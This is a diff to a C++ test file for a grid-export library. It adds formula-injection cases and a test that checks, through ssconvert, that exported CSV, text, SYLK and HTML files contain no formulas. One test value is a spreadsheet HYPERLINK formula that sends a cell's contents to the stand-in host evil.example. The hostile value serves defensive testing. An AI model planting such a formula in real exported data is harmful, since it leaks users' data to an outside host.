@@ -28,6 +28,7 @@
 #include "platform/ui/Clipbrd.h"
 #include "platform/ui/Forms.h"
 #include "platform/rtl/StringList.h"
+#include "platform/rtl/SysUtils.h"
 #include "tests/grid/GridTestSupport.h"
 
 // Stand-ins for the library's cell controls, publishing what the export reads of them.
@@ -277,6 +278,11 @@ TEST_F(GridExport, FormulaGuardOnlyForTextValues)
         {text, "=1+1", "'=1+1"}, {text, "+1", "'+1"},       {text, "-5", "'-5"},  {text, "@SUM(A1)", "'@SUM(A1)"},
         {text, "\tx", "'\tx"},   {text, "\rx", "'\rx"},     {text, "a=1", "a=1"}, {text, "", ""},
         {number, "-5.5", "-5.5"}, {number, "+1", "+1"},
+        // A line break or blanks before the formula: a sheet that trims the cell reads it.
+        {text, "\n=1", "'\n=1"}, {text, "  =1", "'  =1"}, {text, " \n@SUM(A1)", "' \n@SUM(A1)"},
+        {text, " -1+2", "' -1+2"}, {text, "  a", "  a"}, {text, " ", " "},
+        // Titles, group captions and footers have no field: they are text.
+        {nullptr, "=1+1", "'=1+1"}, {nullptr, "-5", "'-5"}, {nullptr, "Name", "Name"},
     };
     for (const Case& c : cases) {
         const std::string value = c.value;
@@ -676,6 +682,114 @@ TEST_F(GridExport, ASpreadsheetReadsTheDisplayTextsAndTheTablesNest)
         const std::string report = rtl::ReadFileToString(Path("tidy.txt"));
         for (const char* fault : {"Error", "missing </", "unexpected", "discarding", "inserting implicit"})
             EXPECT_EQ(report.find(fault), std::string::npos) << report;
+    }
+}
+
+}  // namespace
+
+namespace {
+
+// The cells of a sheet as ssconvert writes them into Gnumeric's XML: a value cell carries its
+// ValueType, a formula cell none.
+struct TSheetCell {
+    std::string tag;   // "<gnm:Cell ...>"
+    std::string text;  // its content, XML-escaped
+};
+
+std::vector<TSheetCell> SheetCells(const std::string& xml)
+{
+    std::vector<TSheetCell> cells;
+    for (std::size_t at = xml.find("<gnm:Cell "); at != std::string::npos; at = xml.find("<gnm:Cell ", at + 1)) {
+        const std::size_t end = xml.find('>', at);
+        TSheetCell cell{xml.substr(at, end + 1 - at), {}};
+        if (cell.tag.ends_with("/>")) {
+            cells.push_back(cell);
+            continue;
+        }
+        cell.text = xml.substr(end + 1, xml.find("</gnm:Cell>", end) - end - 1);
+        cells.push_back(cell);
+    }
+    return cells;
+}
+
+// Every file and the clipboard's HTML, as a spreadsheet program opens them, hold not one
+// formula: titles, labels, group captions, footers and values that start like one (after
+// blanks or a line break too) are text, and a negative number stays a number.
+TEST_F(GridExport, NoCellASpreadsheetReadsIsAFormula)
+{
+    if (!HaveTool("ssconvert")) GTEST_SKIP() << "ssconvert (gnumeric) is a test package of scripts/gw";
+    const std::string hostile = "=HYPERLINK(\"http://evil.example/?leak=\"&B2,\"Open\")";
+    ds->Close();
+    ds = std::make_unique<dbtest::TMemDataSet>(nullptr);
+    ds->columns = {{hostile, db::ftString, 30}, {"T", db::ftString, 30}, {"AMOUNT", db::ftFloat}};
+    const char* const values[] = {"=1+1", "+1",   "-1+2", "@SUM(A1)",    "\t=1",
+                                  "\r=1", "\n=1", "  =1", "=SUM(A1:A2)", "-5"};
+    for (const char* value : values) ds->AddRow({TVariant(value), TVariant(value), TVariant(-5.0)});
+    source->SetDataSet(ds.get());
+    ds->Open();
+    ds->FieldByName("T")->SetDisplayLabel("+1+2");
+    grid->SetOptions(grid->Options() | TgkDBGridOptions{dgShowFooter});
+    grid->ColumnByName("T").SetFooterValue("=SUM(A1:A2)");
+    grid->ColumnByName("AMOUNT").SetFooterValue("-50");
+    options().SetTitleName("<b>=1+3</b>");
+    const Options all{esoShowHeader, esoShowTitle, esoShowFooter};
+
+    struct Case {
+        const char* file;
+        TgkGridExportType type;
+        const char* delimiter;
+        bool clipboard;
+    };
+    const Case cases[] = {
+        {"c.csv", gkgetTxt, ",", false},  {"t.txt", gkgetTxt, "\t", false}, {"f.txt", gkgetTxt, "", false},
+        {"s.slk", gkgetSYLK, ",", false}, {"h.html", gkgetHTML, ",", false}, {"clip.html", gkgetHTML, ",", true},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.file);
+        options().SetFileName(Path(c.file));
+        Set(c.type, c.clipboard ? all | Options{esoClipboard} : all, c.delimiter);
+        options().Save();
+        std::string file = c.file;
+        if (c.clipboard) {
+            const auto html = ui::Clipboard().GetData(ui::RegisterClipboardFormat("HTML Format"));
+            ASSERT_TRUE(html.has_value());
+            rtl::SaveFileAtomically(Path(file), *html);
+        }
+        if (*c.delimiter == '\0' && c.type == gkgetTxt) {
+            // A sheet reads fixed-width text by the columns' positions, each field one cell with
+            // its padding trimmed (ssconvert would split it at every blank): those cells go to
+            // the sheet as CSV.
+            std::string csv;
+            const std::string text = rtl::ReadFileToString(Path(file));
+            const TgkGridExporter exporter(*grid, options());
+            for (std::size_t line = 0, end = text.find("\r\n"); end != std::string::npos;
+                 line = end + 2, end = text.find("\r\n", line)) {
+                std::size_t at = line;
+                for (const TgkExportColumn& column : exporter.Columns()) {
+                    const std::string field = rtl::Trim(text.substr(at, static_cast<std::size_t>(column.fixedWidth)));
+                    csv += rtl::AnsiQuotedStr(field, '"') + ",";
+                    at += static_cast<std::size_t>(column.fixedWidth) + 1;
+                }
+                csv.back() = '\n';
+            }
+            file = "f.csv";
+            rtl::SaveFileAtomically(Path(file), csv);
+        }
+        ASSERT_EQ(Shell("ssconvert '" + Path(file) + "' '" + Path("sheet.gnumeric") + "' >/dev/null 2>&1"), 0);
+        ASSERT_EQ(Shell("gzip -dcf '" + Path("sheet.gnumeric") + "' >'" + Path("sheet.xml") + "'"), 0);
+        const std::vector<TSheetCell> cells = SheetCells(rtl::ReadFileToString(Path("sheet.xml")));
+        ASSERT_GT(cells.size(), 20U);
+        bool hostileTitle = false, negative = false;
+        for (const TSheetCell& cell : cells) {
+            EXPECT_NE(cell.tag.find("ValueType="), std::string::npos) << "a formula: " << cell.tag << cell.text;
+            hostileTitle |= cell.text.starts_with("=HYPERLINK(");
+            negative |= cell.tag.find("ValueType=\"40\"") != std::string::npos && cell.text == "-5";
+        }
+        EXPECT_TRUE(hostileTitle) << "the column name reads as its text";
+        // A plain number of a number field stays a number (SYLK writes only whole numbers as such).
+        if (c.type != gkgetSYLK) {
+            EXPECT_TRUE(negative) << "-5 reads as a number";
+        }
     }
 }
 
